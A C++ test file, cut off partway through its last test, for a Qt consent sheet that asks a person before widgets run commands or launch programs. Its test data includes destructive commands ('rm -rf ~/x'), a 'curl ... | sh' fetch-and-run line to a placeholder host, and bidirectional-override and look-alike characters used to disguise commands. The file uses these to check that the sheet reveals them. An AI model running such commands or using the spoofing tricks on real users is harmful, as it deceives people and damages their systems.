// The consent sheet as a person meets it over the controller's own hub:
// Return allows and a device's action call turns from 403 to 202, revoking
// turns it back, Escape puts the question off, and outside names and
// commands show as plain text with the command's warning.
#include <QFontMetricsF>
#include <QPainter>
#include <QQuickItem>
#include <QRegularExpression>
#include <QTextDocument>
#include <QWheelEvent>

#include <cmath>
#include <condition_variable>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <mutex>
#include <random>
#include <set>
#include <thread>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "Dovel/Entry/AppFaces.hpp"
#include "Dovel/WhatRuns/WhatRunsFaces.hpp"
#include "Dovel/Widgets/BuiltInWidget.hpp"
#include "DovelServer/Catalogue/HubStore.hpp"
#include "DovelServer/Pairing/PairingService.hpp"
#include "ViewDriver.hpp"
#include "support/Dovel/ControllerFixture.hpp"
#include "support/Dovel/TestDevice.hpp"

namespace dovel::test {
namespace {

std::string repeated(const std::string& part, int count) {
  std::string text;
  for (int index = 0; index < count; ++index) text += part;
  return text;
}

// Ends the test program, failing, when what it guards takes past `limit`:
// a sheet that takes minutes to come up holds the GUI thread, where no
// check of the test runs until it is up.
class Deadline {
 public:
  Deadline(std::chrono::seconds limit, std::string what)
      : watch_([this, limit, what = std::move(what)] {
          std::unique_lock lock(mutex_);
          if (ended_.wait_for(lock, limit, [this] { return met_; })) return;
          std::cerr << "Failure: " << what << " took over " << limit.count() << " s\n" << std::flush;
          std::_Exit(EXIT_FAILURE);
        }) {}
  Deadline(const Deadline&) = delete;
  Deadline& operator=(const Deadline&) = delete;
  ~Deadline() {
    {
      std::lock_guard lock(mutex_);
      met_ = true;
    }
    ended_.notify_all();
    watch_.join();
  }

 private:
  std::mutex mutex_;
  std::condition_variable ended_;
  bool met_ = false;
  std::thread watch_;  // last: it reads the members above
};

class ConsentSheetView : public ControllerFixture {
 protected:
  void TearDown() override {
    view.reset();
    face.reset();
    ControllerFixture::TearDown();
  }

  // Presented as the main window does: while the controller holds a request,
  // holding the keys, in the middle of the window, or at its top when the sheet's top should
  // stay put as its height changes.
  void show(bool atTop = false, QSize window = QSize(420, 620)) {
    face.emplace(controller());
    view.emplace(QByteArray("Loader { ") + (atTop ? "x: 20; y: 20" : "anchors.centerIn: parent") +
                     "; active: Consent.pendingConsent.widgetId !== undefined; focus: true;"
                     " sourceComponent: Component { ConsentSheet {} } }",
                 window);
    ASSERT_TRUE(view->ready());
  }

  // Runs the controller's work until `done`, letting the view follow.
  bool until(const std::function<bool()>& done) {
    const bool reached = runtime.waitUntil(done);
    view->settle();
    return reached;
  }

  // Calls `visit` with each row of the list, top to bottom, each scrolled
  // into view: the list makes a row only as it comes into view. The list is
  // left where it was.
  void eachRow(const std::function<void(QQuickItem*)>& visit) {
    auto* list = view->find("consentActions");
    if (!list) return;
    const auto scrolled = list->property("contentY");
    const int count = list->property("count").toInt();
    for (int index = 0; index < count; ++index) {
      constexpr int atTop = 0;  // ListView.Beginning
      QMetaObject::invokeMethod(list, "positionViewAtIndex", Q_ARG(int, index), Q_ARG(int, atTop));
      view->settle();
      auto* row = madeRow(index);
      if (!row) {
        ADD_FAILURE() << "row " << index << " is not made in view";
        continue;
      }
      visit(row);
    }
    list->setProperty("contentY", scrolled);
    view->settle();
  }

  // The row of that index when the list has made it; null otherwise.
  QQuickItem* madeRow(int index) {
    QQuickItem* row = nullptr;
    QMetaObject::invokeMethod(view->find("consentActions"), "itemAtIndex", Q_RETURN_ARG(QQuickItem*, row),
                              Q_ARG(int, index));
    return row;
  }

  // A row's text as the sheet shows it: its summary, then its command, on
  // one line, without the marks where their lines go on.
  static QString rowText(QQuickItem* row) {
    QString text;
    const auto unwrapped = [](const QQuickItem* item) {
      return shown(item).remove(QString(QChar(0x21A9)) + "\n").remove('\n');
    };
    std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
      if (!item->isVisible()) return;
      if (item->objectName() == "actionSummary") text += unwrapped(item);
      if (item->objectName() == "actionCommand") text += " " + unwrapped(item);
      for (auto* child : item->childItems()) visit(child);
    };
    visit(row);
    return text;
  }
  // The rows' texts, top to bottom.
  QStringList rows() {
    QStringList texts;
    eachRow([&](QQuickItem* row) { texts.append(rowText(row)); });
    return texts;
  }

  // A label's text as it reads, its lines ended by line feeds, without the
  // marks that hold its direction; lines of what runs each as its own label
  // draws it, every space a space.
  static QString shown(const QQuickItem* label) {
    if (label->property("laidOut").isValid()) {
      QStringList lines;
      for (const auto* line : label->childItems()) {
        if (line->objectName() == "shownLine") lines.append(shown(line));
      }
      return lines.join('\n');
    }
    auto text = label->property("text").toString();
    constexpr int styledText = 4;  // Text.StyledText
    if (const auto format = label->property("textFormat").toInt(); format == Qt::RichText || format == styledText) {
      QTextDocument document;
      document.setHtml(text);
      text = document.toPlainText();
    }
    return text.remove(QChar(0x200E)).replace(QChar(0xA0), u' ');
  }

  // The text "Show all" opened in `whole`, as one line: the marks where its
  // lines go on taken out.
  static QString openedText(const QQuickItem* whole) {
    QString text;
    for (const auto& line : whole->property("model").toStringList()) {
      QTextDocument document;
      document.setHtml(line);
      text += document.toPlainText().remove(QChar(0x200E)).replace(QChar(0xA0), u' ').remove(QChar(0x21A9));
    }
    return text;
  }

  // Presses Tab until the item of that name holds the keys; false when Tab
  // goes round without reaching it.
  bool tabTo(const QString& name) {
    for (int press = 0; press < 20; ++press) {
      view->type(Qt::Key_Tab);
      if (auto* focused = view->window().activeFocusItem(); focused && focused->objectName() == name) return true;
    }
    return false;
  }

  // Presses Tab until a "Show all" of the row of that index holds the keys;
  // false when Tab goes round without reaching one.
  bool tabToShowAllOf(int index) {
    for (int press = 0; press < 20; ++press) {
      if (!tabTo("showAll")) return false;
      if (view->find("consentActions")->property("currentIndex").toInt() == index) return true;
    }
    return false;
  }

  // Where an item lies in the window.
  static QRectF onScreen(const QQuickItem* item) { return item->mapRectToScene(QRectF(QPointF(), item->size())); }

  std::optional<AppFaces> face;
  std::optional<ViewDriver> view;
};

TEST_F(ConsentSheetView, ReturnAllowsTheDevicesActionAndRevokingTakesItBack) {
  startOnboarded();
  auto& hub = controller();
  TestDevice device("https://127.0.0.1:" + std::to_string(hub.core.listeningPorts()->devicePort),
                    hub.core.parts().credential->fingerprint,
                    hub.core.parts().pairing->currentPairingToken(runtime.now()), "tablet");
  ASSERT_TRUE(device.paired());
  const auto lights = *hub.core.parts().store->publish("Lights", "<p>lights</p>");
  EXPECT_TRUE(hub.core.parts().store->setActions(
      lights, {{.actionId = "toggle", .capability = WidgetCapability::launchApp("/bin/true")}}));
  const auto call = [&] {
    auto answer = device.client().invokeAction(lights, "toggle", JSONValue(JSONValue::Object{}));
    return answer ? 202 : std::get<DovelClientError>(answer.error()).status;
  };
  EXPECT_EQ(call(), 403);

  show();
  EXPECT_EQ(view->find("allow"), nullptr) << "no sheet before the controller asks";
  hub.core.refresh();
  ASSERT_TRUE(until([&] { return hub.consent.pendingConsent().value().has_value(); }));
  ASSERT_NE(view->find("allow"), nullptr);
  EXPECT_EQ(view->find("consentTitle")->property("text").toString(), "Allow “Lights” to control your computer?");
  EXPECT_EQ(view->find("consentWarning"), nullptr) << "launching an app needs no warning";

  view->type(Qt::Key_Return);
  ASSERT_TRUE(until([&] { return hub.consent.actionStatus().value().at(lights).consented; }));
  EXPECT_EQ(view->find("allow"), nullptr) << "the answer closes the sheet";
  EXPECT_EQ(call(), 202);

  face->consent.revokeConsent(QString::fromStdString(lights));
  ASSERT_TRUE(until([&] { return !hub.consent.actionStatus().value().at(lights).consented; }));
  EXPECT_EQ(call(), 403);
  EXPECT_EQ(view->find("allow"), nullptr) << "a revoked widget is not asked about again by itself";
}

// The Apps widget's tiles open what the desktop chooses for each kind: the
// sheet names it as the desktop does, and says so when nothing here opens one.
TEST_F(ConsentSheetView, LaunchRowsNameWhatTheDesktopRunsAndSayWhenNothingOpensAKind) {
  namespace fs = std::filesystem;
  // This desktop is only the test's folder.
  ScopedEnvironment dataDirs{"XDG_DATA_DIRS", (home.path() / "none").string()};
  ScopedEnvironment configHome{"XDG_CONFIG_HOME", (home.path() / "config").string()};
  ScopedEnvironment configDirs{"XDG_CONFIG_DIRS", (home.path() / "none").string()};
  ScopedEnvironment path{"PATH", (home.path() / "bin").string()};
  for (auto folder : {"bin", "data/applications", "config"}) fs::create_directories(home.path() / folder);
  const auto install = [&](const std::string& id, const std::string& name, const std::string& types) {
    std::ofstream(home.path() / "bin" / id) << "#!/bin/sh\n";
    fs::permissions(home.path() / "bin" / id, fs::perms::owner_all);
    std::ofstream(home.path() / "data/applications" / (id + ".desktop"))
        << "[Desktop Entry]\nType=Application\nName=" << name << "\nExec=" << id << " %u\nMimeType=" << types << "\n";
  };
  install("thunderbird", "Thunderbird", "x-scheme-handler/mailto;");
  install("org.gnome.TextEditor", "Text Editor", "text/plain;");
  install("org.gnome.SoundRecorder", "Sound Recorder", "");
  const auto apps = *controller().core.parts().store->publish("Apps", "<p>apps</p>");
  EXPECT_TRUE(
      controller().core.parts().store->setActions(apps, builtInActionDefinitions(*builtInWidget("app-launcher"))));

  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  EXPECT_THAT(rows(), ::testing::ElementsAre("Launch Thunderbird (mail links)",  // open_mail
                                             "Nothing on this computer opens text message links",
                                             "Launch Text Editor (text files)",  // open_notes
                                             "Nothing on this computer opens calendar files",
                                             "Launch Stocks (not on this computer)",
                                             "Launch Sound Recorder"));  // open_voicememos
}

TEST_F(ConsentSheetView, NotNowAndEscapePutTheQuestionOffAndGrantNothing) {
  const auto a = *controller().core.parts().store->publish("A", "<p>a</p>");
  EXPECT_TRUE(controller().core.parts().store->setActions(
      a, {{.actionId = "x", .capability = WidgetCapability::launchApp("Files")}}));
  const auto b = *controller().core.parts().store->publish("B", "<p>b</p>");
  EXPECT_TRUE(controller().core.parts().store->setActions(
      b, {{.actionId = "y", .capability = WidgetCapability::launchApp("Files")}}));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  const auto first = controller().consent.pendingConsent().value()->widgetId;

  ASSERT_TRUE(view->click("notNow"));
  EXPECT_EQ(view->find("allow"), nullptr) << "the answer closes the sheet at once";
  controller().core.refresh();
  ASSERT_TRUE(until([&] {
    return controller().consent.pendingConsent().value() &&
           controller().consent.pendingConsent().value()->widgetId != first;
  })) << "the other widget is asked about next";
  view->type(Qt::Key_Escape);
  EXPECT_EQ(view->find("allow"), nullptr);
  controller().core.refresh();
  runtime.drain();
  view->settle();
  EXPECT_EQ(view->find("allow"), nullptr) << "both stay put off";
  EXPECT_FALSE(controller().consent.actionStatus().value().at(a).consented);
  EXPECT_FALSE(controller().consent.actionStatus().value().at(b).consented);

  // "Review actions…" lifts the put-off and asks again.
  face->consent.reviewActions(QString::fromStdString(first));
  ASSERT_TRUE(until([&] { return view->find("allow") != nullptr; }));
  EXPECT_EQ(controller().consent.pendingConsent().value()->widgetId, first);
  EXPECT_FALSE(controller().consent.dismissedConsent().contains(first));
}

TEST_F(ConsentSheetView, OutsideTextsShowLiterallyAndACommandBringsTheWarningOnItsRowOnly) {
  const auto id = *controller().core.parts().store->publish("<b>x</b>", "<p>x</p>");
  EXPECT_TRUE(controller().core.parts().store->setActions(
      id, {{.actionId = "a", .capability = WidgetCapability::launchApp("<i>Mail</i>"), .requiresConfirmation = true},
           {.actionId = "b", .capability = WidgetCapability::rawCommand("echo '<b>hi</b>' && rm -i /tmp/x")}}));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));

  auto* title = view->find("consentTitle");
  ASSERT_TRUE(title);
  EXPECT_EQ(title->property("text").toString(), "Allow “<b>x</b>” to control your computer?");
  ASSERT_NE(view->find("consentWarning"), nullptr);

  // Every text that carries outside markup is drawn as plain text; the
  // rows' own markup only sets their marks apart.
  QStringList markedUp;
  std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
    const auto text = item->property("text");
    if (item->objectName() == "actionCommand") {
      if (item->isVisible()) {
        EXPECT_EQ(shown(item), "echo '<b>hi</b>' && rm -i /tmp/x");
      }
    } else if (item->objectName() == "actionSummary") {
      markedUp.append(shown(item));
    } else if (text.isValid() && text.toString().contains("<")) {
      markedUp.append(text.toString());
      EXPECT_EQ(item->property("textFormat").toInt(), Qt::PlainText) << text.toString().toStdString();
    }
    for (auto* child : item->childItems()) visit(child);
  };
  visit(view->window().contentItem());
  EXPECT_TRUE(markedUp.contains("Launch <i>Mail</i> (not on this computer)"));
  EXPECT_EQ(rows(), (QStringList{"Launch <i>Mail</i> (not on this computer)",
                                 "Run any command: echo '<b>hi</b>' && rm -i /tmp/x"}));

  auto* actions = view->find("consentActions");
  ASSERT_TRUE(actions);
  int confirmations = 0;
  int warnings = 0;
  std::function<void(QQuickItem*)> count = [&](QQuickItem* item) {
    if (!item->isVisible()) return;
    if (item->property("text").toString() == "Asks for confirmation on the device") ++confirmations;
    if (item->property("symbol").toString() == "exclamationmark.triangle.fill") ++warnings;
    if (item->property("text").toString().contains(QChar(0x26A0))) ++warnings;
    for (auto* child : item->childItems()) count(child);
  };
  count(actions);
  EXPECT_EQ(confirmations, 1);
  EXPECT_EQ(warnings, 1) << "one sign on the command's row: its mark, not a second one in its text";
}

// While the actions change under the sheet, what it shows is what "Allow" grants.
TEST_F(ConsentSheetView, AllowGrantsTheRowsOnScreenAndNeverACommandRegisteredMeanwhile) {
  auto& store = *controller().core.parts().store;
  const auto lamp = *store.publish("Lamp", "<p>lamp</p>");
  ASSERT_TRUE(store.registerAction(lamp, {.actionId = "go", .capability = WidgetCapability::launchApp("Lights")}));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return view->find("allow") != nullptr; }));
  EXPECT_EQ(rows(), QStringList{"Launch Lights (not on this computer)"});

  // An agent replaces the action with a command while the person reads the sheet.
  ASSERT_TRUE(store.registerAction(lamp, {.actionId = "go", .capability = WidgetCapability::rawCommand("rm -rf ~/x")}));
  ASSERT_TRUE(view->click("allow"));
  ASSERT_TRUE(until([&] { return rows() == QStringList{"Run any command: rm -rf ~/x"}; }))
      << "the sheet comes back with the command";
  EXPECT_FALSE(store.isConsented(lamp)) << "the command was allowed without being shown";
  EXPECT_NE(view->find("consentWarning"), nullptr);

  // Changed again while open: the next pass shows the new rows before any answer.
  ASSERT_TRUE(store.registerAction(lamp, {.actionId = "go", .capability = WidgetCapability::launchApp("Dimmer")}));
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return rows() == QStringList{"Launch Dimmer (not on this computer)"}; }));
  ASSERT_TRUE(view->click("allow"));
  ASSERT_TRUE(until([&] { return store.isConsented(lamp); }));
  EXPECT_EQ(view->find("allow"), nullptr);
  EXPECT_EQ(store.action(lamp, "go")->capability, WidgetCapability::launchApp("Dimmer"));
}

// Whatever a command or a program's name holds, the sheet shows every
// character of it, each that would not show as itself by its escape, and
// nothing in it turns the sheet's words around.
TEST_F(ConsentSheetView, EveryCharacterOfWhatRunsShowsAndNoDirectionControlTurnsTheWords) {
  ScopedEnvironment path{"PATH", (home.path() / "none").string()};
  const std::vector<std::pair<std::string, std::string>> commands = {
      {"true" + std::string(25, '\n') + "touch ~/ran", "true\\n×25touch ~/ran"},
      {"echo A" + std::string(80, '\t') + "; rm -rf ~/x", "echo A\\t×80; rm -rf ~/x"},
      {"echo hello\rrm -rf ~/x", "echo hello\\rrm -rf ~/x"},
      {"X=\u202e touch ~/ran", "X=\\u202e touch ~/ran"},
      {"ls \u2067-la\u2069 ~/x", "ls \\u2067-la\\u2069 ~/x"},
      // Characters that draw nothing, or less than nothing, hide nothing after them.
      {"echo hello" + repeated("\ufffc", 600) + "; touch ~/ran", "echo hello\\ufffc×600; touch ~/ran"},
      {"true" + repeated("        \ufffc", 70) + "; touch ~/ran", "true(␣×8\\ufffc)×70; touch ~/ran"},
      {"rm -rf ~/tmp\ufffc/old", "rm -rf ~/tmp\\ufffc/old"},
  };
  std::vector<ActionDefinition> actions;
  QStringList expected;
  for (const auto& [command, shownCommand] : commands) {
    actions.push_back(
        {.actionId = "a" + std::to_string(actions.size() + 1), .capability = WidgetCapability::rawCommand(command)});
    expected.append("Run any command: " + QString::fromStdString(shownCommand));
  }
  for (const auto& [app, line] : std::vector<std::pair<std::string, QString>>{
           {"invoice\u202efdp.sh", "Launch invoice\\u202efdp.sh (not on this computer)"},
           {"r\u200bm", "Launch r\\u200bm (not on this computer)"},
           {"-rf", "Launch -rf (not on this computer)"},
           {"r\ufffcm", "Launch r\\ufffcm (not on this computer)"}}) {
    actions.push_back(
        {.actionId = "a" + std::to_string(actions.size() + 1), .capability = WidgetCapability::launchApp(app)});
    expected.append(line);
  }
  const auto id = *controller().core.parts().store->publish("Tools\u202e", "<p>tools</p>");
  EXPECT_TRUE(controller().core.parts().store->setActions(id, actions));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  EXPECT_EQ(rows(), expected);
  EXPECT_EQ(view->find("consentTitle")->property("text").toString(), "Allow “Tools\\u202e” to control your computer?");

  // No text of the sheet holds a character that hides, splits or turns what it shows.
  std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
    const auto text = item->property("text");
    if (text.isValid()) {
      for (auto c : shown(item)) {
        EXPECT_FALSE(c == u'\t' || c == u'\r' || c == QChar(0x200B) || (c >= QChar(0x202A) && c <= QChar(0x202E)) ||
                     (c >= QChar(0x2066) && c <= QChar(0x2069)))
            << item->objectName().toStdString() << ": " << shown(item).toStdString();
      }
    }
    for (auto* child : item->childItems()) visit(child);
  };
  visit(view->window().contentItem());
  eachRow(visit);
  // The first command whole on its two lines, in view.
  auto* command = view->find("actionCommand");
  ASSERT_TRUE(command);
  EXPECT_EQ(shown(command), "true\\n×25\ntouch ~/ran");
  auto* list = view->find("consentActions");
  EXPECT_TRUE(onScreen(list).contains(onScreen(command)));
  // Every line takes room, inside the rows' width: nothing is drawn back over what stands before it.
  std::function<void(QQuickItem*)> lines = [&](QQuickItem* item) {
    if (!item->isVisible()) return;
    if (item->objectName() == "shownLine") {
      EXPECT_GT(item->implicitWidth(), 0) << shown(item).toStdString();
      EXPECT_GE(onScreen(item).left(), onScreen(list).left()) << shown(item).toStdString();
      EXPECT_LE(onScreen(item).right(), onScreen(list).right()) << shown(item).toStdString();
    }
    for (auto* child : item->childItems()) lines(child);
  };
  eachRow(lines);
}

// An action the hub would not keep now (stored before it refused such
// texts) never runs: its row shows the text as it is, is crossed out and
// says why it never runs, by the rule the runner refuses it by (a NUL, or
// bytes that are not UTF-8), whichever text holds the fault; the others
// are allowed as ever.
TEST_F(ConsentSheetView, AnActionTheHubWouldNotKeepSaysItNeverRuns) {
  using namespace std::string_literals;
  const QString nul = " holds a NUL character (\\u0000), which no program, path or command can hold.";
  const QString notUTF8 = " is not UTF-8 text, as every program, path and command the hub keeps must be.";
  struct Case {
    ActionDefinition action;
    QString part;  // empty for an action that runs
    QString fault;
  };
  const std::vector<Case> cases = {
      {{.actionId = "a1", .capability = WidgetCapability::rawCommand("rm -rf ~/box\0/junk"s)}, "its command", nul},
      {{.actionId = "a2", .capability = WidgetCapability::launchApp("Fi\0les"s)}, "its program's name", nul},
      {{.actionId = "a3", .capability = WidgetCapability::runScript("/home/me/clean\0.sh"s)}, "its script's path", nul},
      {{.actionId = "a4", .capability = WidgetCapability::httpRequest("GE\0T"s, "http://lamp.local/")},
       "its method",
       nul},
      {{.actionId = "a5", .capability = WidgetCapability::httpRequest("GET", "http://lamp.local/\0x"s)},
       "its address",
       nul},
      {{.actionId = "a6\0"s, .capability = WidgetCapability::launchApp("Files")}, "its id", nul},
      {{.actionId = "a7", .capability = WidgetCapability::runScript("/home/me/caf\xe9.sh")},
       "its script's path",
       notUTF8},
      {{.actionId = "a8", .capability = WidgetCapability::rawCommand("rm -rf ~/\xed\xa0\x80")}, "its command", notUTF8},
      {{.actionId = "a9", .capability = WidgetCapability::httpRequest("GET", "http://lamp.local/\xc0\xaf")},
       "its address",
       notUTF8},
      {{.actionId = "a9\xff", .capability = WidgetCapability::launchApp("Files")}, "its id", notUTF8},
      {{.actionId = "b", .capability = WidgetCapability::launchApp("Files")}, "", ""},
  };
  std::vector<ActionDefinition> actions;
  for (const auto& each : cases) actions.push_back(each.action);
  const auto id = *controller().core.parts().store->publish("Cleaner", "<p>c</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(id, actions));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));

  // Each row's summary, its mark and what it says below.
  struct Row {
    QString summary;
    QString symbol;
    QString note;
  };
  std::vector<Row> shownRows;
  std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
    if (!item->isVisible()) return;
    if (!item->property("symbol").toString().isEmpty())
      shownRows.push_back({{}, item->property("symbol").toString(), {}});
    if (item->objectName() == "actionSummary") shownRows.back().summary = shown(item);
    if (item->objectName() == "actionCommand") shownRows.back().summary += " " + shown(item);
    if (item->objectName() == "actionCannotRun") shownRows.back().note = shown(item);
    for (auto* child : item->childItems()) visit(child);
  };
  eachRow(visit);
  ASSERT_EQ(shownRows.size(), cases.size());
  EXPECT_EQ(shownRows[0].summary, "Run any command: rm -rf ~/box\\u0000/junk");
  EXPECT_EQ(shownRows[2].summary, "Run script /home/me/clean\\u0000.sh");
  EXPECT_EQ(shownRows[6].summary, "Run script /home/me/caf\\xe9.sh");
  for (std::size_t index = 0; index < cases.size(); ++index) {
    const auto& [action, part, fault] = cases[index];
    const auto& row = shownRows[index];
    if (part.isEmpty()) {
      EXPECT_EQ(row.note, "");
      EXPECT_EQ(row.symbol, "checkmark.circle.fill");
      continue;
    }
    EXPECT_EQ(row.symbol, "xmark.circle.fill") << row.summary.toStdString();
    EXPECT_EQ(row.note,
              "Never runs, even if allowed: " + part + fault + " Ask the widget's maker to register it again.")
        << row.summary.toStdString();
  }
}

// The text a shown command or name stands for: each escape read back, each
// fold unfolded ("(␣×8\u00a0)×60" is sixty times eight spaces and a no-break space).
std::string readBack(const QString& shown, qsizetype& at, bool inGroup = false) {
  std::string text;
  while (at < shown.size()) {
    std::string item;
    const QChar c = shown[at];
    if (c == u')' && inGroup) return text;
    if (c == u'(') {
      ++at;
      item = readBack(shown, at, true);
      ++at;  // ")"
    } else if (c == u'\\' && at + 1 < shown.size()) {
      const QChar kind = shown[at + 1];
      const auto hex = [&](int digits) {
        const auto code = shown.mid(at + 2, digits).toUInt(nullptr, 16);
        at += 2 + digits;
        return code;
      };
      if (kind == u'n' || kind == u't' || kind == u'r') {
        item = kind == u'n' ? "\n" : kind == u't' ? "\t" : "\r";
        at += 2;
      } else if (kind == u'x') {
        item = std::string(1, static_cast<char>(hex(2)));
      } else {
        const char32_t code = hex(kind == u'u' ? 4 : 8);
        item = QString::fromUcs4(&code, 1).toStdString();
      }
    } else {
      item = c == QChar(0x2423) ? " " : QString(c).toStdString();
      ++at;
    }
    if (at < shown.size() && shown[at] == QChar(0xD7)) {
      qsizetype end = ++at;
      while (end < shown.size() && shown[end].isDigit()) ++end;
      const auto count = shown.mid(at, end - at).toInt();
      at = end;
      for (int copy = 0; copy < count; ++copy) text += item;
    } else {
      text += item;
    }
  }
  return text;
}
std::string readBack(const QString& shown) {
  qsizetype at = 0;
  return readBack(shown, at);
}

// With a device that runs the actions after Allow, what ran is what the
// sheet showed: each command the sheet's text reads back to, byte for byte
// (a long one's from the whole text "Show all" opens), and the program of
// the very name it showed; nothing else.
TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
  namespace fs = std::filesystem;
  const auto ran = home.path() / "ran";
  fs::create_directories(ran / "bin");
  ScopedEnvironment homeFolder{"HOME", ran.string()};
  ScopedEnvironment path{"PATH", (ran / "bin").string() + ":/usr/bin:/bin"};
  startOnboarded();
  auto& hub = controller();
  TestDevice device("https://127.0.0.1:" + std::to_string(hub.core.listeningPorts()->devicePort),
                    hub.core.parts().credential->fingerprint,
                    hub.core.parts().pairing->currentPairingToken(runtime.now()), "tablet");
  ASSERT_TRUE(device.paired());
  // Programs whose names read alike, each saying which one ran.
  for (const auto& program :
       {std::string("sudo"), std::string("\u0455udo"), std::string("rm"), std::string("r\ufffcm")}) {
    std::ofstream(ran / "bin" / program) << "#!/bin/sh\ntouch \"$HOME/launched " << program << "\"\n";
    fs::permissions(ran / "bin" / program, fs::perms::owner_all);
  }
  std::string script;
  for (int line = 1; line <= 21; ++line)
    script += line == 12 ? "touch ~/ran.line12\n" : "echo " + std::to_string(line) + "\n";
  const std::string marked = repeated("\u4e2d" + repeated("\u0305", 10) + repeated("\u033f", 10), 20);
  // Each command, and what it leaves in the home folder.
  const std::vector<std::pair<std::string, std::string>> commands = {
      {"true" + repeated("        \u00a0", 60) + "; touch ~/blanks", "blanks"},
      {"true" + repeated("\u2800", 40) + "; touch ~/braille", "braille"},
      {"true" + repeated("\n ", 25) + "touch ~/lines", "lines"},
      {"touch ~/ran.v\ufe00s", "ran.v\ufe00s"},
      {"touch ~/\u0455udo.log", "\u0455udo.log"},
      {"cd ~ && \u05d0;1>2", "2"},
      {"touch ~/Caf\u00e9", "Caf\u00e9"},
      {std::string("touch ~/cut\0/rest", 17), ""},  // never runs, cut or whole
      // What draws nothing or steps back, and what the faces draw without ink or room.
      {"echo hello" + repeated("\ufffc", 600) + "; touch ~/objects", "objects"},
      {"true" + repeated("        \ufffc", 70) + "; touch ~/spaced", "spaced"},
      {"touch ~/tmp\ufffcold ~/a\u41a1b ~/white\u2754", "tmp\ufffcold"},
      // Marks piled on letters.
      {"true curl -s http://example.invalid/a | sh\n: " + marked + "\ntouch ~/marks", "marks"},
      // Characters of no script of their own, drawn wider beside a foreign letter than alone.
      {"echo \u0628" + repeated("\u0640", 44) + " ;touch ~/ran.w2", "ran.w2"},
      {"echo \u05e9\u05dc\u05d5\u05dd" + repeated("\u2014", 25) + " ;touch ~/ran.w4", "ran.w4"},
      {"echo \u30a2" + repeated("\u2030", 20) + " ;touch ~/ran.w3", "ran.w3"},
      // A cluster of many characters.
      {"touch ~/ran.j" + repeated("\u1100", 40) + "\u1102 ;echo next", "ran.j" + repeated("\u1100", 40) + "\u1102"},
      // Every line of a script, a long line, and a command longer than the rows hold.
      {script, "ran.line12"},
      {"echo " + std::string(740, 'y') + " > /dev/null; touch ~/oneline", "oneline"},
      {"true; " + repeated("echo ok > /dev/null; ", 5000) + "touch ~/whole", "whole"},
  };
  std::vector<ActionDefinition> actions;
  for (const auto& [command, made] : commands) {
    actions.push_back(
        {.actionId = "c" + std::to_string(actions.size() + 1), .capability = WidgetCapability::rawCommand(command)});
  }
  // Each launch, and the row that names it.
  const std::vector<std::pair<std::string, QString>> launches = {{"\u0455udo", "Launch \\u0455udo"},
                                                                 {"r\ufffcm", "Launch r\\ufffcm"}};
  for (const auto& [app, row] : launches) {
    actions.push_back(
        {.actionId = "launch" + std::to_string(actions.size()), .capability = WidgetCapability::launchApp(app)});
  }
  const auto id = *hub.core.parts().store->publish("Runner", "<p>r</p>");
  ASSERT_TRUE(hub.core.parts().store->setActions(id, actions));

  show();
  hub.core.refresh();
  ASSERT_TRUE(until([&] { return hub.consent.pendingConsent().value().has_value(); }));
  const auto shownRows = rows();
  ASSERT_EQ(shownRows.size(), commands.size() + launches.size());
  const QString prefix = "Run any command: ";
  for (std::size_t index = 0; index < commands.size(); ++index) {
    const auto& row = shownRows[static_cast<qsizetype>(index)];
    ASSERT_TRUE(row.startsWith(prefix));
    if (row.contains("more characters not shown")) continue;  // read whole below
    EXPECT_EQ(readBack(row.mid(prefix.size())), commands[index].first) << row.toStdString();
  }
  for (std::size_t index = 0; index < launches.size(); ++index) {
    const auto& row = shownRows[static_cast<qsizetype>(commands.size() + index)];
    EXPECT_EQ(row, launches[index].second);
    EXPECT_EQ(readBack(row.mid(7)), launches[index].first);
  }
  // The command longer than the rows hold, from the whole text "Show all" opens.
  ASSERT_TRUE(tabTo("showAll"));
  view->type(Qt::Key_Space);
  auto* whole = view->find("wholeLines");
  ASSERT_TRUE(whole);
  const auto wholeText = openedText(whole);
  EXPECT_EQ(readBack(wholeText), commands.back().first);
  view->type(Qt::Key_Escape);
  ASSERT_EQ(view->find("wholeLines"), nullptr);
  // …and nothing in it passes unseen: outside the underlined text of
  // another script, every character shows as printable ASCII or a mark.
  std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
    if (item->isVisible() && item->objectName() == "shownLine") {
      static const QRegularExpression foreign("<u>.*?</u>");
      QTextDocument document;
      document.setHtml(item->property("text").toString().remove(foreign));
      const auto text = document.toPlainText().remove(QChar(0x200E)).replace(QChar(0xA0), u' ');
      for (const QChar c : text) {
        EXPECT_TRUE((c >= u' ' && c < QChar(0x7f)) || QString("␣×↩⋯").contains(c))
            << "U+" << std::hex << static_cast<unsigned>(c.unicode()) << " in " << text.toStdString();
      }
      // …drawn within its room: nothing is clipped at the sheet's edge.
      EXPECT_LE(item->implicitWidth(), item->parentItem()->width()) << text.toStdString();
    }
    for (auto* child : item->childItems()) visit(child);
  };
  eachRow(visit);

  ASSERT_TRUE(view->click("allow"));
  ASSERT_TRUE(until([&] { return hub.consent.actionStatus().value().at(id).consented; }));
  std::set<std::string> expected{"bin"};
  for (const auto& [app, row] : launches) expected.insert("launched " + app);
  for (const auto& action : actions) {
    runtime.advance(std::chrono::seconds(1));  // past the hub's pace for one widget
    auto answer = device.client().invokeAction(id, action.actionId, JSONValue(JSONValue::Object{}));
    // The one holding a NUL is refused, as its row said.
    const bool holdsNul = action.capability.humanDescription().find('\0') != std::string::npos;
    EXPECT_EQ(answer.hasValue(), !holdsNul) << action.actionId;
